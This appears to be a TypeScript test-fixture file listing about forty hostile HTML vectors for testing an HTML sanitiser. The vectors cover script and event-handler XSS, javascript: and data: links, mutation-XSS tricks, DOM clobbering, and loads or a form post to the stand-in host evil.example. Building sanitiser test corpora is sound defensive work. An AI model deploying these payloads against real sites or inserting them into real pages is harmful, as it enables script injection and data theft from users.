/**
 * Hostile HTML as a service (or whoever writes its descriptions) might send it, for the sanitiser's
 * tests and the browser journey that serves it through every page showing the service's HTML.
 * Every vector that would run calls `alert(n)` or sets `window.__pwned`; every one that would load
 * or navigate points at `evil.example`. Test data only: no app code imports it.
 */
export const EVIL_HOST = 'evil.example'

export const HOSTILE_VECTORS: readonly [name: string, html: string][] = [
  ['script', '<script>alert(1)</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['picture onerror', '<img src=x onerror="alert(2)">'],
  ['body onload', '<body onload=alert(3)>'],
  ['SVG onload', '<svg onload=alert(4)><circle r=5></circle></svg>'],
  ['SVG script', '<svg><script>alert(5)</script></svg>'],
  ['SVG link', '<svg><a xlink:href="javascript:alert(6)"><text x=20 y=20>svg</text></a></svg>'],
  ['SVG animate', '<svg><animate onbegin=alert(7) attributeName=x dur=1s></animate></svg>'],
  [
    'SVG use of a data document',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(8)>#x"/></svg>',
  ],
  ['MathML link', '<math href="javascript:alert(9)"><mi>math</mi></math>'],
  [
    'MathML style mXSS',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(10)></style></mglyph></table></mtext></math>',
  ],
  ['javascript: link', '<a href="javascript:alert(11)">js link</a>'],
  ['javascript: with an entity tab', '<a href="jav&#x09;ascript:alert(12)">entity link</a>'],
  ['javascript: after spaces', '<a href="   javascript:alert(13)">spaced link</a>'],
  [
    'data: link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxNCk8L3NjcmlwdD4=">data link</a>',
  ],
  ['vbscript: link', '<a href="vbscript:msgbox(15)">vb link</a>'],
  ['data: SVG picture', '<img src="data:image/svg+xml,<svg onload=alert(16)>">'],
  ['srcdoc frame', '<iframe srcdoc="<script>parent.alert(17)</script>"></iframe>'],
  ['outside frame', '<iframe src="https://evil.example/frame"></iframe>'],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">',
  ],
  ['base', '<base href="https://evil.example/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  [
    'style element',
    '<style>@import url(https://evil.example/i.css); p{background:url(https://evil.example/bg.png)}</style>',
  ],
  ['style attribute', '<p style="background-image:url(https://evil.example/s.png)">styled</p>'],
  [
    'table background',
    '<table background="https://evil.example/t.png"><tr><td>cell</td></tr></table>',
  ],
  ['srcset', '<img srcset="https://evil.example/a.png 1x">'],
  [
    'video poster and source',
    '<video poster="javascript:alert(18)"><source src="javascript:alert(19)"></video>',
  ],
  [
    'form',
    '<form action="https://evil.example/steal"><input name="p" value="x"><button formaction="javascript:alert(20)">send</button></form>',
  ],
  [
    'autofocus handlers',
    '<input autofocus onfocus=alert(21)><select autofocus onfocus=alert(22)></select>',
  ],
  ['details ontoggle', '<details open ontoggle=alert(23)><summary>more</summary>d</details>'],
  ['unknown element handler', '<x-tap onclick=alert(24)>tap me</x-tap>'],
  ['title attribute mXSS', '<p title="</p><img src=x onerror=alert(26)>">title</p>'],
  ['comment mXSS', '<!--<img src=x onerror=alert(27)>-->'],
  ['template', '<template><img src=x onerror=alert(28)></template>'],
  ['DOM clobbering', '<img name="__tellumo" id="__tellumo"><form id="document"></form>'],
  ['audio onerror', '<audio src=x onerror=alert(29)></audio>'],
  ['marquee onstart', '<marquee onstart=alert(30)>m</marquee>'],
  ['isindex', '<isindex action="javascript:alert(31)">'],
  ['ping', '<a ping="https://evil.example/ping">ping</a>'],
  // Last: what follows these two is taken into the element the sanitiser drops.
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=alert(25)>"></noscript>'],
  ['namespace confusion', '<svg></p><style><a id="</style><img src=x onerror=alert(32)>">'],
]

/** The whole corpus as one description, after a paragraph of plain text that must survive. */
export const HOSTILE_HTML = '<p>正常的段落</p>' + HOSTILE_VECTORS.map(([, html]) => html).join('\n')
